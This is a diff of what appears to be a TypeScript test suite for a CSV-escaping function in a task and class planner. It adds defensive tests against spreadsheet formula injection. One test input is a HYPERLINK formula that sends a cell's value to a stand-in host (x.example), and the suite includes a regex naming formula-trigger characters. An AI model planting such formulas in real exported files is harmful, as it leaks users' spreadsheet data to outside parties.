@@ -29,7 +29,7 @@ describe('one field', () => {
     ['one double quote', 'The "Odyssey', '"The ""Odyssey"'],
     ['only double quotes', '""', '""""""'],
     ['a line feed', 'line one\nline two', '"line one\nline two"'],
-    ['a carriage return alone', 'one\rtwo', 'one\rtwo'],
+    ['a carriage return alone', 'one\rtwo', '"one\rtwo"'],
     ['a carriage return and a line feed', 'one\r\ntwo', '"one\r\ntwo"'],
     ['a semicolon', 'Monday;Friday', 'Monday;Friday'],
     ['spaces at both ends', '  padded  ', '  padded  '],
@@ -40,6 +40,31 @@ describe('one field', () => {
     ['an object read from storage', { title: 'x' }, ''],
   ])('%s', (_, value, expected) => {
     expect(escapeCSV(value)).toBe(expected);
+  });
+
+  it.each([
+    [
+      'an equals sign',
+      '=HYPERLINK("http://x.example/?d="&A1)',
+      '"\'=HYPERLINK(""http://x.example/?d=""&A1)"',
+    ],
+    ['a plus sign', '+1+2', "'+1+2"],
+    ['a minus sign', '-2+3', "'-2+3"],
+    ['a negative number read from storage', -5, "'-5"],
+    ['an at sign', '@SUM(A1:A2)', "'@SUM(A1:A2)"],
+    ['a tab', '\t=1', "'\t=1"],
+    ['a carriage return', '\r=1', '"\'\r=1"'],
+    ['a formula and a comma', '=1,2', '"\'=1,2"'],
+  ])('a value that begins with %s is kept from being read as a formula', (_, value, expected) => {
+    expect(escapeCSV(value)).toBe(expected);
+  });
+
+  it.each([
+    ['a formula sign inside', 'a=b+c-d@e'],
+    ['a space before the sign', ' =1'],
+    ['an apostrophe already', "'=1"],
+  ])('a value with %s is written as it is', (_, value) => {
+    expect(escapeCSV(value)).toBe(value);
   });
 
   it('a title with one double quote comes out three characters longer', () => {
@@ -184,6 +209,7 @@ describe('reading the file back', () => {
   const awkward = fc.string({
     unit: fc.oneof(
       fc.constantFrom(',', '"', '\n', '\r', ';', ' ', '📚', 'ש', 'ع', '\u200f'),
+      fc.constantFrom('=', '+', '-', '@', '\t', "'"),
       fc.string({ unit: 'grapheme', minLength: 1, maxLength: 1 }),
     ),
     maxLength: 12,
@@ -223,33 +249,39 @@ describe('reading the file back', () => {
 
       const parsed = Papa.parse<string[]>(text, { delimiter: ',', newline: '\n', quoteChar: '"' });
       expect(parsed.errors).toEqual([]);
-      const subject = (id: string) => (id === 'maths' ? subjectName : 'Unknown');
+      // A value that a spreadsheet would take for a formula reads back behind an apostrophe.
+      const cell = (value: string | null | undefined) => {
+        const text = value ?? '';
+        return /^[=+\-@\t\r]/.test(text) ? `'${text}` : text;
+      };
+      const subject = (id: string) => cell(id === 'maths' ? subjectName : 'Unknown');
       expect(parsed.data).toEqual([
         ['Tasks'],
         ['Name', 'Subject', 'TaskType', 'DueDate', 'DueTime', 'Description', 'Completed'],
         ...tasks.map((stored) => [
-          stored.title,
+          cell(stored.title),
           subject(stored.subjectId),
           stored.taskType,
-          stored.dueDate,
-          stored.dueTime,
-          stored.description ?? '',
+          cell(stored.dueDate),
+          cell(stored.dueTime),
+          cell(stored.description),
           stored.completionDates.length > 0 ? 'Yes' : 'No',
         ]),
         [''],
         ['Classes'],
         ['Name', 'Subject', 'DaysOfWeek', 'StartDate', 'EndDate', 'StartTime', 'EndTime', 'Notes'],
         ...classes.map((stored) => [
-          stored.className,
+          cell(stored.className),
           subject(stored.subjectId),
           stored.daysOfWeek.join(';'),
-          stored.startDate,
-          stored.endDate ?? '',
-          stored.startTime,
-          stored.endTime ?? '',
-          stored.notes ?? '',
+          cell(stored.startDate),
+          cell(stored.endDate),
+          cell(stored.startTime),
+          cell(stored.endTime),
+          cell(stored.notes),
         ]),
       ]);
     },
+    60_000,
   );
 });
